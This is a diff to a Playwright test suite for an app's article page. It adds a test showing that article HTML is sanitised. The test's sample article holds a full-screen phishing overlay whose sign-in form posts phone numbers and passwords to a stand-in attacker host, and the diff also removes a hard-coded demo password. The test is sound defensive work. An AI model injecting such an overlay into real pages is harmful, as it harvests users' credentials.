@@ -2,7 +2,6 @@ import { existsSync } from 'node:fs'
 import { expect, test, type APIRequestContext, type Page } from '@playwright/test'
 import { expectTopRoute, openAddress, stackPages, topPage } from './support/stack'
 
-const API = '/305/public/index.php/api/v1/'
 const SPLASH = 'pages/screen/screen'
 const HOME = 'pages/index/index'
 const START = new Date('2026-03-02T09:00:00+08:00')
@@ -27,23 +26,11 @@ async function expectHomeOpened(page: Page, requests: () => number) {
   await expect(page).toHaveURL(new RegExp(`#/${HOME}$`))
 }
 
-async function call(request: APIRequestContext, path: string, body: object) {
-  const res = await request.post(API + path, { data: { thirdapp_id: 2, ...body } })
-  return res.json()
-}
-
-/** An article of our own, written through the stand-in as a signed-in member. */
+/** An article of our own: platform content, so the test seeds it through the test route. */
 async function addArticle(request: APIRequestContext, row: object): Promise<number> {
-  const login = await call(request, 'Func/Common/loginUser', {
-    login_name: '13800000001',
-    password: process.env.DOMIVO_DEMO_PASSWORD || 'demo123456',
-    role: 10,
-  })
-  expect(login.token, login.msg).toBeTruthy()
-  const added = await call(request, 'Common/Article/add', {
-    token: login.token,
-    data: { menu_id: 3, ...row },
-  })
+  const added = await (
+    await request.post('/__test/row', { data: { model: 'Article', row: { menu_id: 3, ...row } } })
+  ).json()
   expect(added.solely_code, added.msg).toBe(100000)
   return added.info.id
 }
@@ -130,6 +117,40 @@ test.describe('article page', () => {
     await expect(body.locator('script, [onerror], [onload], [onclick]')).toHaveCount(0)
     expect(errors).toEqual([])
     await expectTopRoute(page, 'pages/explain/explain')
+  })
+
+  test('a sign-in form laid over the page is not shown, and the bar stays uncovered', async ({
+    page,
+    request,
+  }) => {
+    const id = await addArticle(request, {
+      title: '活动通知',
+      content:
+        '<div class="overlay" style="position:fixed;top:0;left:0;width:100%;height:100%;' +
+        'z-index:99999;background:#fff;margin-top:-200px">' +
+        '<form action="https://evil.example/steal" method="post">' +
+        '<p class="lure">请重新登录</p><input name="phone" placeholder="手机号">' +
+        '<input type="password" name="password"><button type="submit">登录</button></form></div>' +
+        '<p class="kept" style="color:#c00;text-align:center;font-weight:bold">活动正文</p>',
+    })
+    await openAddress(page, `/pages/explain/explain?id=${id}`)
+    const bar = topPage(page).locator('.nav-bar__title')
+    await expect(bar).toHaveText('活动通知')
+    const body = topPage(page).locator('.rich-text')
+    await expect(body.locator('.kept')).toHaveText('活动正文')
+    await expect(body.locator('.kept')).toHaveCSS('text-align', 'center')
+    await expect(body.locator('form, input, button')).toHaveCount(0)
+    await expect(body.locator('.lure')).toHaveText('请重新登录')
+    // what is drawn at the title's centre is the title itself, not the article
+    const box = (await bar.boundingBox())!
+    const hit = await page.evaluate(
+      ([x, y]) => document.elementFromPoint(x, y)?.closest('.nav-bar') !== null,
+      [box.x + box.width / 2, box.y + box.height / 2],
+    )
+    expect(hit).toBe(true)
+    const overlay = await body.locator('.overlay').evaluate((el) => getComputedStyle(el).position)
+    expect(overlay).toBe('static')
+    await page.screenshot({ path: 'test-results/explain-overlay.png' })
   })
 })
 
